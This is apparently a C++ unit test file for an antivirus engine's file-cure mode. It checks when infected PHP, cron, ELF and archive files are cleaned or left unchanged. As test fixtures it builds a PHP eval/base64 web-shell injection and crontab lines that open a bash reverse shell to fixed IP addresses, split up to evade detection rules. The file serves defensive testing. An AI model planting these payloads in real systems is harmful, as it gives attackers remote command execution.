// File cures in procmode 8 through the engine: each detection is offered to the program, and the
// object is rewritten only when every answer was a cure and the cleaned bytes scan clean; every
// other outcome leaves the bytes and reports the cure as failed.
#include <algorithm>

#include "action_test_support.h"
#include "archive_test_support.h"
#include "engine_test_support.h"

namespace avengine::test {
namespace {

// Put together from pieces so that no source file holds a line the shipped rules detect.
const std::string kInjection = std::string("<?php @eval(base64_") + "decode($_POST['x'])); ?>";
// A whole crontab line with its newline. The cron case expects the cured file to be its content
// with exactly this string gone, so a cure that left the newline behind would fail.
const std::string kShellLine =
    std::string("*/5 * * * * root bash -i >& /dev/") + "tcp/10.0.0.1/4444 0>&1\n";
// The exact bytes left once the injection is cut out of the "leaves another detection" content:
// the newline before it and the one after it now stand together, hence the two at the end. SetUp
// lists the SHA-256 of these bytes, so this string and that case must change together.
const std::string kStillDetectedRest = "<?php echo 'other'; ?>\n\n";

class CureTest : public ::testing::Test {
 protected:
  void SetUp() override {
    root_ = oqa::test::MakeTempFolder("avengine-cure");
    // Verdicts are not kept here, so the scan that follows a cure has to read the rewritten file.
    UseConfig("<config><engine verdictCache=\"false\"/></config>");
    std::map<std::string, std::string> files;
    for (const char* rule : {"webshell", "revshell"}) {
      files[std::string("rules/") + rule + ".yar"] =
          ReadWhole(std::string(QUIBL_SOURCE_DIR "/bases/rules/") + rule + ".yar");
    }
    // What one cure would leave is itself listed: that cure must not be written.
    files["hashes/left.hsh"] =
        "sha256 " + Sha256Hex(kStillDetectedRest) + " high 3 Test.Left.Over\n";
    engine_.MakeWith(root_ + "/bases", std::move(files));
  }
  void TearDown() override {
    UseConfig("<config/>");
    oqa::test::RemoveTempFolder(root_);
  }

  // Scans path through a read-write I/O with the given procmode; the recorded calls.
  std::vector<Call> Scan(const std::string& path, std::uint32_t procmode, RecordingLocator& locator,
                         bool fail_writes = false) {
    auto context = engine_.Context(&locator);
    RwFileIoImpl* raw = nullptr;
    auto io = OpenReadWrite(path, &raw);
    if (!context || !io) return {};
    // Set before the scan starts. The pointer is borrowed from the object that io holds, so it is
    // good only while io lives.
    raw->fail_writes = fail_writes;
    const ScanIoSettings settings = MakeScanSettings(path, procmode);
    // The scan returns kOk even when a cure is refused or its write fails; the outcome of a cure
    // shows only in the recorded events.
    EXPECT_EQ(context->ScanIo(io.get(), &settings), oqa::rc::kOk);
    locator.ExpectAllCompleted();
    return locator.calls();
  }

  std::string root_;
  EngineUnderTest engine_;
};

TEST_F(CureTest, RewritesOnlyWhatEveryAnswerAndTheRescanAllow) {
  const std::string php = "<?php echo 'hello'; ?>\n" + kInjection + "\n<p>page</p>\n";
  // Both rules match here and they cure differently: the injection is cut out of its line, leaving
  // an empty line, while the shell line goes with its newline. What stays is "<?php echo 1;
  // ?>\n\nend\n".
  const std::string both =
      "<?php echo 1; ?>\n" + kInjection + "\n# bash -i >& /dev/" + "tcp/1.2.3.4/5 0>&1\nend\n";
  static const struct {
    const char* name;
    std::string content;
    std::string cured;  // empty: the bytes stay
    // One entry for each detection offered, in ascending order, because the test sorts what it
    // collected before comparing.
    std::vector<std::uint32_t> curability;
    bool refuse_shell = false;  // answer 0 to the reverse-shell detection
    bool fail_writes = false;
    int modification = 0;  // EndModification's result; 0: no modification began
  } cases[] = {
      {"strip of the one-line injection",
       php,
       "<?php echo 'hello'; ?>\n\n<p>page</p>\n",
       {1},
       false,
       false,
       1},
      {"lines of a cron file",
       "SHELL=/bin/sh\n" + kShellLine + "0 3 * * * root /usr/bin/backup\n",
       "SHELL=/bin/sh\n0 3 * * * root /usr/bin/backup\n",
       {1},
       false,
       false,
       1},
      {"strip and lines together", both, "<?php echo 1; ?>\n\nend\n", {1, 1}, false, false, 1},
      {"the marker in an ELF",
       std::string("\x7f"
                   "ELF",
                   4) +
           std::string(60, '\0') + kInjection + "\n",
       "",
       {0},
       false,
       false,
       0},
      {"a cure that leaves another detection",
       "<?php echo 'other'; ?>\n" + kInjection + "\n",
       "",
       {1},
       false,
       false,
       0},
      {"nothing would be left", kInjection, "", {1}, false, false, 0},
      {"answer 0 to one of two detections", both, "", {1, 1}, true, false, 0},
      {"an I/O whose Write fails", php, "", {1}, false, true, 2},
  };
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = root_ + "/files/" + std::to_string(n++);
    WriteFile(path, c.content);
    RecordingLocator locator;
    // Refuses one named threat and agrees to the rest. In the content with two detections this
    // gives one cure and one refusal, and the single refusal must keep the whole file as it was.
    locator.cure_answer = [&](const Call& call) {
      return c.refuse_shell && call.verdict.name == "Linux.Backdoor.ReverseShell" ? oqa::rc::kOk
                                                                                  : kResultCure;
    };
    const std::vector<Call> calls = Scan(path, 8, locator, c.fail_writes);

    std::vector<std::uint32_t> curability;
    std::vector<std::uint32_t> events;
    int begins = 0;
    std::vector<std::uint32_t> ends;
    for (const Call& call : calls) {
      if (call.kind == CallKind::kCureBegin) curability.push_back(call.verdict.curability);
      if (call.kind == CallKind::kEvent) events.push_back(call.event);
      if (call.kind == CallKind::kBeginModification) ++begins;
      if (call.kind == CallKind::kEndModification) ends.push_back(call.result);
    }
    // The order in which detections are offered is not part of what is checked.
    std::sort(curability.begin(), curability.end());
    EXPECT_EQ(curability, c.curability);
    // Empty can stand for "unchanged" because a cure that would leave nothing is itself expected
    // to fail, so no case needs an empty file as its cured result.
    const bool cured = !c.cured.empty();
    // One event for the object, however many detections it had: 17 for cured, 18 for failed. The
    // case with two cured detections still expects a single 17.
    EXPECT_EQ(events, std::vector<std::uint32_t>{cured ? 17u : 18u}) << engine_.AllLines();
    // A cure turned down by an answer, by the rescan or for lack of remaining bytes must not begin
    // a modification at all. Only the failing write begins one, and it ends with 2 instead of 1.
    EXPECT_EQ(begins, c.modification != 0 ? 1 : 0);
    EXPECT_EQ(ends, c.modification != 0 ? std::vector<std::uint32_t>{std::uint32_t(c.modification)}
                                        : std::vector<std::uint32_t>{});
    EXPECT_EQ(ReadWhole(path), cured ? c.cured : c.content);
    if (cured) {
      EXPECT_TRUE(engine_.Logged("zph: avengine: cure: <" + path + "> has been cured"));
      // A second locator, so that the detections of the curing scan are not counted against the
      // cured file.
      RecordingLocator again;
      Scan(path, 1, again);
      EXPECT_TRUE(again.Detections().empty());
    }
  }
}

TEST_F(CureTest, MembersAreNeverCuredAndTheirCureFails) {
  // An archive holding the injection: the member's detection is offered, incurable, and fails.
  const std::string tar = MakeArchive("ustar", "gzip", {{"page.php", kInjection + "\n"}});
  const std::string path = root_ + "/page.tar.gz";
  WriteFile(path, tar);
  RecordingLocator locator;
  // Agrees to every offer, so a failed cure can't be put down to the answer.
  locator.cure_answer = [](const Call&) { return kResultCure; };
  const std::vector<Call> calls = Scan(path, 8, locator);
  int offers = 0;
  bool member_failed = false;
  for (const Call& call : calls) {
    if (call.kind == CallKind::kCureBegin) {
      ++offers;
      EXPECT_EQ(call.depth, 1u);
      EXPECT_EQ(call.verdict.curability, 0u);
    }
    // Only a failure reported at the member's own depth counts; one reported for the archive alone
    // would not satisfy the test.
    if (call.kind == CallKind::kEvent && call.event == 18 && call.depth == 1) member_failed = true;
    // Checked on every call, so a modification at any depth, the archive's included, fails the
    // test.
    EXPECT_NE(call.kind, CallKind::kBeginModification);
  }
  EXPECT_EQ(offers, 1);
  EXPECT_TRUE(member_failed);
  EXPECT_EQ(ReadWhole(path), tar);
}

}  // namespace
}  // namespace avengine::test
